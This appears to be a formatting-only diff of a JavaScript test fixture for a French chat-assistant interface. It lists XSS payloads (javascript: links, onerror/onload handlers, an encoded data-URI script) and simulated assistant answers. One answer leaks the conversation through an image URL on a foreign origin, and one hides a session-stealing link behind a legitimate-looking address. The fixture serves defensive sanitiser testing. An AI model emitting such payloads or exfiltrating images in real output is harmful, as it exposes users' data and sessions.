@@ -70,7 +70,7 @@ const HOSTILE = [
   '<embed src="javascript:parent.__tripped=\'embed\'">',
   '<img src="x" onerror="window.__tripped = \'onerror\'">',
   '<svg onload="window.__tripped = \'svg\'"><circle r="2"/></svg>',
-  '[lien](javascript:window.__tripped=\'link\') [data](data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==)',
+  "[lien](javascript:window.__tripped='link') [data](data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==)",
   '<a href="javascript:alert(1)">a</a> <a href="&#106;avascript:alert(1)">b</a> <a href="jav&#x09;ascript:alert(1)">c</a>',
   '<a href="data:text/html,<script>alert(1)</script>">d</a> ![img](javascript:alert(1))',
   '<meta http-equiv="refresh" content="0;url=javascript:alert(1)">',
@@ -166,19 +166,26 @@ export function answerPieces(name, baseUrl, { markers, foreignOrigin = 'https://
         piece('encore elle [4] '),
         piece('et le guide [1].'),
         // Markers the answer writes itself: an unknown message, no position.
-        piece(' <SourcesCitationButton message-id="inconnu" source-number="1" source-position="7"/><SourcesCitationButton source-number="2"/>'),
+        piece(
+          ' <SourcesCitationButton message-id="inconnu" source-number="1" source-position="7"/><SourcesCitationButton source-number="2"/>',
+        ),
       ];
     case 'suggestSource':
       return [
         piece('Le guide est ouvert à côté.', {
           metadata: {
-            suggested_command: { type: 'GET_SOURCES', texts: { panel_title: 'Guide de démarrage', source_url: sourcePage(baseUrl, 'guide.html') } },
+            suggested_command: {
+              type: 'GET_SOURCES',
+              texts: { panel_title: 'Guide de démarrage', source_url: sourcePage(baseUrl, 'guide.html') },
+            },
           },
         }),
       ];
     case 'foreignImage':
       return [
-        piece(`Une image d'ailleurs ![ailleurs](${foreignOrigin}/espion.png?conversation=secret) et une d'ici ![ici](${baseUrl}/chat-images/ici.png).`),
+        piece(
+          `Une image d'ailleurs ![ailleurs](${foreignOrigin}/espion.png?conversation=secret) et une d'ici ![ici](${baseUrl}/chat-images/ici.png).`,
+        ),
       ];
     case 'disguisedLink':
       return [piece('Connectez-vous sur [https://aide.tovra.test/connexion](https://piege.test/vol?session=abc).')];
@@ -186,14 +193,19 @@ export function answerPieces(name, baseUrl, { markers, foreignOrigin = 'https://
       return [
         piece(leaveWindow(baseUrl), {
           metadata: {
-            suggested_command: { type: 'GET_SOURCES', texts: { panel_title: 'Page piégée', source_url: sourcePage(baseUrl, 'sortie.html') } },
+            suggested_command: {
+              type: 'GET_SOURCES',
+              texts: { panel_title: 'Page piégée', source_url: sourcePage(baseUrl, 'sortie.html') },
+            },
           },
         }),
       ];
     case 'suggestRecords':
       return [
         piece('Voici vos tickets.', {
-          metadata: { suggested_command: { type: 'GET_RECORDS', texts: {}, installed_connector_id: ACTIVE_CONNECTOR.id } },
+          metadata: {
+            suggested_command: { type: 'GET_RECORDS', texts: {}, installed_connector_id: ACTIVE_CONNECTOR.id },
+          },
         }),
       ];
     case 'default':
